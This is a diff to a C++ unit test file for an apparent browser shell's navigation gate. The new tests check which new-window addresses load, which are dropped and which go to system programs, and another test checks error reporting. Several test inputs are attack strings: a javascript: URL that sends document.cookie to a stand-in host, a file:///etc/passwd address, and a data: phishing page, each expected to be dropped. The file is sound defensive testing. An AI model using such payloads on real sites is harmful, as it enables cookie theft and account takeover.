@@ -106,20 +106,77 @@ TEST(NavigationGate, EachNavigationIsAskedOnce) {
 
   // An allowed new window loads here and is not asked again at its answer ...
   log.asked.clear();
-  EXPECT_TRUE(gate.on_new_window(view, "https://a.example/new"));
+  EXPECT_EQ(gate.on_new_window(view, "https://a.example/new"), NewWindowDisposition::load_in_place);
   gate.on_main_load_started();
   EXPECT_TRUE(gate.on_main_response(view, "https://a.example/new"));
   EXPECT_EQ(log.asked.size(), 1u);
   // ... but a redirect to another address is.
-  EXPECT_TRUE(gate.on_new_window(view, "https://a.example/hop"));
+  EXPECT_EQ(gate.on_new_window(view, "https://a.example/hop"), NewWindowDisposition::load_in_place);
   gate.on_main_load_started();
   EXPECT_FALSE(gate.on_main_response(view, "https://a.example/refused-target"));
   EXPECT_EQ(log.asked.size(), 3u);
 
   // A refused new window is asked once and loads nothing.
   log.asked.clear();
-  EXPECT_FALSE(gate.on_new_window(view, "https://a.example/refused-popup"));
+  EXPECT_EQ(gate.on_new_window(view, "https://a.example/refused-popup"), NewWindowDisposition::drop);
   EXPECT_EQ(log.asked.size(), 1u);
+}
+
+// The shell's own load of a new window skips the engine's checks for page navigations, so
+// only web addresses load in place.
+TEST(NavigationGate, NewWindowLoadsOnlyAllowedWebAddressesInPlace) {
+  using D = NewWindowDisposition;
+  struct Case {
+    const char* address;
+    D expected;
+    const char* why;
+  };
+  const Case cases[] = {
+      {"https://a.example/x", D::load_in_place, "allowed https"},
+      {"http://a.example/x", D::load_in_place, "allowed http"},
+      {"https://a.example/refused", D::drop, "refused: the hooks hand it on"},
+      {"javascript:fetch('https://e.example/?'+document.cookie)", D::drop, "script in the page"},
+      {"JavaScript:alert(1)", D::drop, "scheme case"},
+      {"data:text/html,<p>phish</p>", D::drop, "data document as the window"},
+      {"file:///etc/passwd", D::drop, "local file"},
+      {"blob:https://a.example/0b2c", D::drop, "blob, even of an allowed origin"},
+      {"about:blank", D::drop, "blank page"},
+      {"plovix://localhost/", D::drop, "the shell's own pages"},
+      {"resource:///org/x", D::drop, "resources"},
+      {"mailto:someone@example.org", D::open_with_system, "mail program"},
+      {"tel:+15550100", D::open_with_system, "telephone"},
+      {"ftp://a.example/f", D::open_with_system, "another program's scheme"},
+      {"web+unknown:x", D::open_with_system, "unknown scheme"},
+      {"mailto:refused@example.org", D::drop, "refused by the hooks"},
+      {"not an address", D::drop, "does not parse"},
+  };
+  NullWebview view;
+  HookLog log;
+  NavigationGate gate(log.hooks({"refused"}));
+  for (const auto& c : cases) {
+    EXPECT_EQ(gate.on_new_window(view, c.address), c.expected) << c.why << ": " << c.address;
+  }
+  // Every address that parses is put to the hooks first, once.
+  EXPECT_EQ(log.asked.size(), std::size(cases) - 1);
+}
+
+TEST(OpenWithSystem, ReportsAnAddressNoProgramTakesInOneLine) {
+  struct Opener final : UrlOpener {
+    std::vector<std::string> opened;
+    std::string error;
+    Result<void> open_url_with_system(std::string_view address) override {
+      opened.emplace_back(address);
+      if (!error.empty()) return make_error(error);
+      return {};
+    }
+  } opener;
+  ::testing::internal::CaptureStderr();
+  EXPECT_TRUE(open_with_system_or_report(opener, "mailto:a@example.org"));
+  opener.error = "Operation not supported\nby GIO";
+  EXPECT_FALSE(open_with_system_or_report(opener, "web+x:y"));
+  EXPECT_EQ(::testing::internal::GetCapturedStderr(),
+            "plovix-shell: failed to open web+x:y: Operation not supported by GIO\n");
+  EXPECT_EQ(opener.opened, (std::vector<std::string>{"mailto:a@example.org", "web+x:y"}));
 }
 
 TEST(NavigationGate, AnnouncedTopLevelNavigationIsJudgedBeforeItsRequest) {
